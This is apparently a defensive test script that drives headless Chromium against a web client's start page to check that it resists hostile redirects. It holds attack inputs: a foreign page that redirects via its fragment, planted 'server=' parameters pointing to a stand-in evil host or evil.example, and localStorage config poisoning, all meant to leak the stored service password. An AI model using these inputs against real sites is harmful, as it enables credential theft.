#!/usr/bin/python3
# A hostile site against the start page, in headless chromium driven over
# its DevTools protocol (browser_peer.py's stand-in PBX and helpers):
#   start_attack_peer.py HTTP_PORT PBX_PORT WORKDIR START_ADDRESS
# The "evil" server is the stand-in PBX's app reached as 127.0.0.1:PBX_PORT
# over TLS (reachable, but never named to the client); evil.example is a
# name that reaches nothing. The foreign site is the stand-in's plain copy on
# 127.0.0.2:PBX_PORT, whose /plant page sends the tab where its fragment
# says. For each attack one line:
#   setup given|planted buttons=N sent=N
#   attack NAME landed=URL|- evil-login=yes|no proxy=STATUS,STATUS
#   no-password "ERROR TEXT" on-start-page=0|1
# landed: an address under the app proxy the tab reached (every navigation
# of the tab is watched); evil-login: whether evil's page logged in with the
# tab's password; proxy: what the app proxy answers a fetch for evil's
# page and for evil.example afterwards (403: not admitted). setup: the
# start page's buttons besides "connect" with "platform" in a given and a
# planted address, and the requests for port 8080 once they were pressed.
import asyncio
import json
import os
import sys
import urllib.parse

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
import browser_peer  # noqa: E402
import headless_tab  # noqa: E402

PLANT_PAGE = b"""<!DOCTYPE html><html><head><title>foreign</title><script>
location = decodeURIComponent(location.hash.substring(1));
</script></head><body>foreign</body></html>"""

SETTLE_SECONDS = 3


class ForeignSite(browser_peer.StandInPbx):
    def process_request(self, path, headers):
        if path.startswith("/plant"):
            return browser_peer.http.HTTPStatus(200), [("Content-Type", "text/html"),
                                                       ("Content-Length", str(len(PLANT_PAGE)))], PLANT_PAGE
        return super().process_request(path, headers)


async def run(http_port, pbx_port, work, start_address):
    password = os.environ.get("ORDALIS_SERVICE_PASSWORD", "")
    pbx = ForeignSite(pbx_port)
    servers = await browser_peer.serve(pbx, pbx_port, work)
    profile = os.path.join(work, "attack-profile")
    visited = []
    try:
        async with headless_tab.tab(profile, timeout=browser_peer.STEP_TIMEOUT,
                                    devtools=lambda ws, timeout: Watched(ws, visited)) as dt:
            if dt is None:
                print("devtools none")
                return
            await dt.call("Page.enable")
            # The run's own host, the start address's, where the tab holds
            # the credential.
            local = urllib.parse.urlsplit(start_address).netloc
            base = "http://%s/client/" % local
            proxy = "http://%s/appproxy/ext/" % local
            evil = "127.0.0.1:%d" % pbx_port
            plant = "http://127.0.0.2:%d/plant#" % pbx_port

            def planted(query):
                return plant + urllib.parse.quote(base + "start.htm" + query, safe="")

            # The genuine start address: the tab holds the password.
            await dt.open(start_address)
            await dt.wait_for(browser_peer.START_PAGE_STATE)
            if not await dt.eval("sessionStorage.getItem('appclient-servicePwd')"):
                print("start no-password")
                return

            # Each attack: a foreign page sends the tab somewhere (or writes
            # what a page of the origin could write), then the genuine ways
            # on are taken as a person would.
            attacks = [
                ("query", [planted("?server=" + evil)]),
                ("query-with-platform", [planted("?platform=linux&server=" + evil)]),
                ("fragment", [planted("#server=" + evil)]),
                ("refused-code", [planted("?startCode=00000000000000000000000000000000&server=" + evil)]),
                ("query-evil-example", [planted("?server=evil.example")]),
                # The planting kind: a tab without the password takes the
                # planted address, and the same browser is started again
                # later.
                ("planted-then-start", ["clear-session", planted("?server=" + evil), "restart-address"]),
                # What an earlier version (or any page of the origin) left in
                # the lasting storage.
                ("stored-then-start", ["store-evil", "restart-address"]),
            ]
            # The device set-up button: nothing on this platform offers
            # that service, so no page shows it, whatever "platform" an
            # address names; every other button of the form is pressed and
            # no request leaves for the port it used (8080).
            await dt.call("Network.enable")
            for name, query in (("given", {"launcherVersion": "16r1", "proxy": proxy, "servicePwd": password,
                                           "platform": "linux"}),
                                ("planted", {"platform": "linux"})):
                await dt.open(base + "start.htm?" + urllib.parse.urlencode(query))
                await dt.wait_for("!!document.getElementById('server-form')")
                others = await dt.eval("Array.from(document.querySelectorAll('#server-form button'))"
                                       ".filter(function (b) { return b.id !== 'connect'; }).length")
                for i in range(others or 0):
                    await dt.call("Runtime.evaluate", userGesture=True, expression=(
                        "Array.from(document.querySelectorAll('#server-form button'))"
                        ".filter(function (b) { return b.id !== 'connect'; })[%d].click()" % i))
                await asyncio.sleep(1)
                await dt.eval("true")
                sent = [u for u in dt.requested if ":8080/" in u]
                print("setup", name, "buttons=%d" % (others or 0), "sent=%d" % len(sent))
            await dt.call("Network.disable")

            for name, steps in attacks:
                visited.clear()
                for step in steps:
                    if step == "clear-session":
                        await dt.eval("sessionStorage.clear(); true")
                    elif step == "store-evil":
                        await dt.eval("var c = JSON.parse(localStorage.getItem('appclient-config') || '{}');"
                                      "c.server = %s; localStorage.setItem('appclient-config', JSON.stringify(c));"
                                      "true" % json.dumps(evil))
                    elif step == "restart-address":
                        # The same browser started again the way a script
                        # that knows the password starts it.
                        await dt.open(base + "start.htm?" + urllib.parse.urlencode(
                            {"launcherVersion": "16r1", "proxy": proxy, "servicePwd": password}))
                    else:
                        await dt.open(step)
                    await asyncio.sleep(SETTLE_SECONDS)
                login = await dt.eval("window.loggedIn || ''") or ""
                # (the navigations up to here arrived with that answer)
                landed = [u for u in visited if u.startswith(proxy)]
                back = base + "start.htm"
                await dt.open(back)
                statuses = []
                for target in (evil, "evil.example"):
                    statuses.append(str(await dt.eval(
                        "fetch(%s).then(function (r) { return r.status; }, function () { return 'error'; })"
                        % json.dumps(proxy + target + "/PBX0/APPCLIENT/appclient.htm"))))
                print("attack", name, "landed=" + (landed[0] if landed else "-"),
                      "evil-login=" + ("yes" if login == "yes" else "no"), "proxy=" + ",".join(statuses))
                sys.stdout.flush()

            # A tab without the password: the form says what to do instead
            # of posting a choice the client would refuse.
            await dt.eval("sessionStorage.clear(); true")
            await dt.open(base + "start.htm?action=config")
            await dt.wait_for("!!document.getElementById('server-form')")
            await dt.eval("document.getElementById('server').value = 'pbx.test'; true")
            await dt.click("connect")
            said = await dt.wait_for("document.getElementById('error') && "
                                     "document.getElementById('error').textContent")
            print("no-password", json.dumps(said), "on-start-page=%d" % (1 if "/start.htm" in await dt.eval(
                "location.href") else 0))
            sys.stdout.flush()
    finally:
        for s in servers:
            s.close()


class Watched(browser_peer.DevTools):
    """Keeps every address the tab's main frame goes to."""

    def __init__(self, ws, visited):
        super().__init__(ws)
        self.visited = visited
        self.requested = []

    def on_event(self, msg):
        if msg.get("method") == "Network.requestWillBeSent":
            self.requested.append(msg["params"]["request"].get("url", ""))
        if msg.get("method") == "Page.frameNavigated":
            frame = msg["params"]["frame"]
            if not frame.get("parentId"):
                self.visited.append(frame.get("url", ""))


if __name__ == "__main__":
    asyncio.run(run(int(sys.argv[1]), int(sys.argv[2]), sys.argv[3], sys.argv[4]))
